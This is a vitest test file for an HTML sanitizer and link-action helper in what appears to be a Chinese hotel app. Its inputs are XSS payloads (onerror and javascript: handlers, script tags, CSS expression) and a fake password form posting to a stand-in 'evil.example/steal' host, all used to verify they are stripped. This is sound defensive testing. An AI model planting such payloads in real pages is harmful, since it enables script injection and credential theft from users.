/*
 * Checks what is left of backend markup after cleaning, and what a tap on a link inside it does.
 * Simple cases compare the cleaned text exactly; the others parse it again and look at the
 * resulting elements. The style rules are tested both through the whole cleaning and directly on
 * keptStyle, and linkAction is tested apart from the cleaning because it works on the href alone.
 */
import { describe, expect, it } from 'vitest';
import { keptStyle, linkAction, richText, sanitizeMarkup } from './markup';

// Parsed back, so the assertions look at what a browser would build from the cleaned markup.
const parse = (html: string): HTMLElement => {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
};

describe('backend markup is cleaned strictly', () => {
  // A removed tag may leave its text behind: the dialog's words stay, while the contents of
  // script, style and iframe go with the tag. A refused address costs only the attribute, so the
  // link itself remains.
  it.each([
    ['<p>大堂<img src="x" onerror="alert(1)"></p>', '<p>大堂<img src="x"></p>'],
    ['<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['<svg><script>alert(1)</script></svg>', ''],
    ['<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['<link rel="stylesheet" href="https://evil.example/x.css"><p>a</p>', '<p>a</p>'],
    ['<iframe src="https://evil.example"></iframe><p>ok</p>', '<p>ok</p>'],
    ['<frameset><frame src="https://evil.example"></frameset>', ''],
    ['<object data="x.swf"></object><embed src="x.swf">', ''],
    ['<dialog open>假的弹窗</dialog>', '假的弹窗'],
    ['<div popover id="p">浮层</div>', '<div>浮层</div>'],
  ])('%s', (dirty, want) => {
    expect(sanitizeMarkup(dirty)).toBe(want);
  });

  it('drops forms and every control that could pose as ours, keeping their text', () => {
    const out = parse(
      sanitizeMarkup(
        '<form action="https://evil.example/steal" method="post"><label>密码</label>' +
          '<input name="pw" type="password"><textarea>x</textarea><select><option>1</option></select>' +
          '<button formaction="https://evil.example">登录</button></form>',
      ),
    );
    for (const tag of ['form', 'input', 'textarea', 'select', 'option', 'button']) {
      expect(out.querySelector(tag), tag).toBeNull();
    }
    // Searches the whole output, so an address surviving in any attribute, such as action, would
    // be noticed.
    expect(out.innerHTML).not.toMatch(/evil\.example/);
    expect(out.textContent).toContain('登录');
  });

  // In the div no property is on the list, since "background" is not "background-color", so the
  // attribute goes entirely. The paragraph keeps two of its four declarations. The span's comment
  // puts "/" and "*" into the value, which STYLE_VALUE refuses. The expression() value consists of
  // permitted characters and is stopped by the second pattern instead.
  it('keeps colours and text formatting of a style, never position, size or pictures', () => {
    const out = parse(
      sanitizeMarkup(
        '<div style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/a.png)">全屏</div>' +
          '<p style="color:red; font-weight:bold; top:0; width:100vw">商务</p>' +
          '<span style="color: red /* ; position: fixed */">注释</span>' +
          '<b style="color:expression(alert(1))">x</b>',
      ),
    );
    // Relies on the four elements staying siblings in their original order.
    const [div, p, span, b] = Array.from(out.children) as HTMLElement[];
    expect(div.hasAttribute('style')).toBe(false);
    expect(p.getAttribute('style')).toBe('color: red; font-weight: bold');
    expect(span.hasAttribute('style')).toBe(false);
    expect(b.hasAttribute('style')).toBe(false);
  });

  // A kept class would bring in the app's own stylesheet rules and so get around the style filter.
  it('takes away class and id, so the app own overlays and anchors cannot be borrowed', () => {
    const out = parse(sanitizeMarkup('<div class="van-overlay" id="app">遮罩</div><a name="x">y</a>'));
    expect(out.innerHTML).toBe('<div>遮罩</div><a>y</a>');
  });

  // The input must already look as the serializer writes it for an exact match; without the tbody,
  // for example, the parser would add one.
  it('keeps ordinary formatting, links and pictures', () => {
    const html =
      '<h3>关于我们</h3><p>商务<br>酒店<strong>位于</strong>市中心</p><ul><li>一</li></ul>' +
      '<a href="https://x.example/">链接</a><img src="/media/a.png" alt="大堂"><table><tbody><tr><td>1</td></tr></tbody></table>';
    expect(sanitizeMarkup(html)).toBe(html);
    expect(sanitizeMarkup(undefined)).toBe('');
    // A value that is not text gives nothing here, whereas richText would show 42 as "42".
    expect(sanitizeMarkup(42)).toBe('');
  });

  // A tag needs a letter after "<" and a closing ">". "<500" lacks the letter and "<b" at the end
  // lacks the ">", so the text never reaches the parser.
  it('shows text without tags as it is, a lone "<" included', () => {
    expect(richText('价格<500元, a<b')).toEqual({ text: '价格<500元, a<b' });
    expect(richText(undefined)).toEqual({ text: '' });
    expect(richText('<b>好</b><img src=x onerror=alert(1)>')).toEqual({ html: '<b>好</b><img src="x">' });
  });

  // The doubled semicolon yields a piece without a colon, which is skipped. Property names are
  // lowercased but values keep their case.
  it.each([
    ['color: #333;;text-align:center', 'color: #333; text-align: center'],
    ['COLOR: Red', 'color: Red'],
    ['color: red !important', ''],
    ['font-family: "x"', ''],
    ['color: \\72 ed', ''],
    ['background-color: var(--x)', ''],
    ['no declaration', ''],
  ])('style %j keeps %j', (style, want) => expect(keptStyle(style)).toBe(want));
});

describe('links inside backend markup', () => {
  // Plays the inApp test, which alone decides whether a web address gives web or open.
  const partner = (url: string) => url.startsWith('https://m.partner.example/');
  // A number must begin with a digit or "+", so "tel:abc" does nothing; spaces and hyphens are
  // removed from the rest. Addresses within the app have no scheme and give null.
  it.each([
    ['tel:400-800-1234', { call: '4008001234' }],
    ['TEL:+86 21 6000 1234', { call: '+862160001234' }],
    ['https://m.partner.example/train', { web: 'https://m.partner.example/train' }],
    ['https://www.brisquel.example/about', { open: 'https://www.brisquel.example/about' }],
    ['mailto:service@brisquel.example', { open: 'mailto:service@brisquel.example' }],
    ['tel:abc', null],
    ['/pages/wode/login', null],
    ['#top', null],
    ['ftp://x.example/', null],
    ['', null],
    [null, null],
  ])('%j', (href, want) => expect(linkAction(href, partner)).toEqual(want));
});
